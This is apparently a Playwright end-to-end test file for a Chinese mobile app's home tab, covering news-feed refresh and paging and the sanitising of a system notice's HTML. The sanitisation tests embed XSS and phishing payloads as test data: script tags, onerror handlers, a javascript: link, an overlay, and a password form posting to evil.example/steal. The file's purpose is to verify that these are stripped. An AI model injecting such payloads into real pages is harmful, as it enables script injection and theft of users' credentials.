// The home tab against the local servers, signed in on the login page: the news feed pulled
// down by touch ends with "已刷新" and pages on at its end; the system notice shows its HTML
// sanitised; a browser asks for no version, so even a forced update shows no dialog there.
import { describe, it } from 'node:test'
import assert from 'node:assert/strict'
import type { Page } from 'playwright-core'
import { ACCOUNTS, passIntro, pullDown, queueReply, readLog, signIn, signInWithPassword, useHarness, waitForAttribute, waitForCount, waitForPage, waitForRequest, waitForText, waitForValue } from './helpers'

const h = useHarness()
const HOME = 'pages/main/home'
const NEWS = '/kest/mobile/zixun/list'
const NOTICE = '/kest/mobile/inform/get'
const { phone, password } = ACCOUNTS.companyMain

const newsRows = (page: Page) => page.locator(`[data-page="${HOME}"] .news-row`)

// Pages of other areas that the sign-in or the tabs call may not be served yet.
const allowGaps = () => h.expectConsoleError(/the server responded with a status of 404/)

async function setVersionMode(mode: 'none' | 'optional' | 'forced'): Promise<void> {
  const res = await fetch(`${h.serverUrl}/__control/home/version`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ mode }) })
  assert.equal(res.status, 200)
}

describe('home tab', () => {
  it('pulls the news feed down by touch to "已刷新", and loads page 2 at its end', async () => {
    allowGaps()
    const page = await h.openApp()
    await signIn(h, page, { phone, password })
    await newsRows(page).nth(19).waitFor()
    await waitForCount(newsRows(page), 20)

    const before = (await readLog(h, { path: NEWS })).length
    await pullDown(page, { selector: `[data-page="${HOME}"] .news-view .van-pull-refresh`, distance: 240 })
    await page.locator(`[data-page="${HOME}"] .news-view .van-pull-refresh__text`, { hasText: '已刷新' }).waitFor()
    const pulled = await readLog(h, { path: NEWS })
    assert.equal(pulled.length, before + 1)
    assert.equal(pulled.at(-1)!.query.currentPage, '1')

    await page.locator(`[data-page="${HOME}"] .news-view__scroller`).evaluate((el) => el.scrollTo(0, el.scrollHeight))
    const second = await waitForRequest(h, { path: NEWS, after: pulled.at(-1)!.id })
    assert.deepEqual({ page: second.query.currentPage, size: second.query.pageSize }, { page: '2', size: '20' })
    await newsRows(page).nth(39).waitFor()
  })

  it('shows the system notice with its HTML sanitised: no script, no handler', async () => {
    allowGaps()
    const page = await h.openApp()
    await queueReply(h, NOTICE, { code: 0, message: 'success', result: { title: '系统公告', content: '<p>周六升级</p><script>window.hacked = 1</script><img src="/x.png" onerror="window.hacked = 2">' } })
    await passIntro(page)
    await signInWithPassword(page, phone, password)
    await waitForPage(page, HOME)
    const content = page.locator('.notice-pop__content')
    await content.waitFor()
    await waitForText(page.locator('.notice-pop__title'), '系统公告')
    await waitForText(content, '周六升级')
    await waitForValue('markup of the notice', () => content.innerHTML(), (html) => !/<script|onerror/.test(html))
    assert.equal(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked), undefined)
    await page.getByRole('button', { name: '知道了' }).click()
    await content.waitFor({ state: 'hidden' })
  })

  it('a hostile notice changes nothing outside its box: no <style>, no overlay, no form, http(s) links and pictures only', async () => {
    allowGaps()
    const page = await h.openApp()
    // A picture the local servers have, by an absolute http address.
    const picture = new URL((await waitForAttribute(page.locator('link[rel="icon"]'), 'href', (v) => !!v))!, page.url()).href
    const hostile = [
      '<style>.tab-bar, .home-header { display: none !important } body { background: red }</style>',
      '<div style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background: rgba(255, 0, 0, .4); color: blue">全屏</div>',
      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="请输入密码"><button>提交</button><select><option>1</option></select><textarea>t</textarea></form>',
      '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/x">',
      '<p class="van-overlay" id="app" data-v-1="" style="font-weight: 700; text-align: center; margin-top: -900px">粗体</p>',
      '<a href="javascript:window.hacked = 3">脚本链接</a><a href="https://example.test/doc">文档</a>',
      `<img src="data:image/png;base64,iVBORw0KGgo=" alt="d"><img src="/static/x.png" alt="r"><img src="${picture}" alt="ok" width="20" height="20">`,
      '<svg><rect width="999" height="999"/></svg>',
    ].join('')
    await queueReply(h, NOTICE, { code: 0, message: 'success', result: { title: '系统公告', content: hostile } })
    await passIntro(page)
    await signInWithPassword(page, phone, password)
    await waitForPage(page, HOME)
    const content = page.locator('.notice-pop__content')
    await content.waitFor()

    const drawn = await content.evaluate((box) => ({
      tags: [...new Set(Array.from(box.querySelectorAll('*')).map((e) => e.tagName.toLowerCase()))].sort(),
      attributes: [...new Set(Array.from(box.querySelectorAll('*')).flatMap((e) => e.getAttributeNames()))].sort(),
      styles: Array.from(box.querySelectorAll('[style]')).map((e) => e.getAttribute('style')),
      links: Array.from(box.querySelectorAll('a')).map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target')]),
      pictures: Array.from(box.querySelectorAll('img')).map((i) => [i.getAttribute('alt'), i.getAttribute('src')]),
      pageStyles: Array.from(document.querySelectorAll('style')).some((s) => s.textContent?.includes('.home-header')),
    }))
    assert.deepEqual(drawn.tags, ['a', 'div', 'img', 'p'])
    assert.deepEqual(drawn.attributes, ['alt', 'height', 'href', 'rel', 'src', 'style', 'target', 'width'])
    assert.deepEqual(drawn.styles, ['color: blue', 'font-weight: 700; text-align: center'])
    assert.deepEqual(drawn.links, [['脚本链接', null, null], ['文档', 'https://example.test/doc', '_blank']])
    assert.deepEqual(drawn.pictures, [['d', null], ['r', null], ['ok', picture]])
    assert.equal(drawn.pageStyles, false)

    // Nothing of the notice lies over its own buttons: they take the tap.
    const ok = page.getByRole('button', { name: '知道了' })
    const okBox = (await ok.boundingBox())!
    const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.textContent?.trim(), [okBox.x + okBox.width / 2, okBox.y + okBox.height / 2])
    assert.equal(hit, '知道了')
    await ok.click()
    await content.waitFor({ state: 'hidden' })

    // The tab bar and the header show and work after it.
    await page.locator('.tab-bar').waitFor({ state: 'visible' })
    await page.locator('.home-header').first().waitFor({ state: 'visible' })
    assert.equal(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked), undefined)
    await page.locator('.tab-bar__item', { hasText: '商务管理' }).click()
    await waitForPage(page, 'pages/main/wlgl')
  })

  it('in a browser a forced update asks for no version and shows no dialog: the bar stays and the notice follows', async () => {
    allowGaps()
    await setVersionMode('forced')
    const page = await h.openApp()
    await signIn(h, page, { phone, password })
    await waitForRequest(h, { path: NOTICE })
    await page.locator('.tab-bar').waitFor()
    assert.equal((await readLog(h, { path: '/kest/mobile/manage/version' })).length, 0)
    await waitForCount(page.locator('.update-dialog__badge'), 0)
  })
})
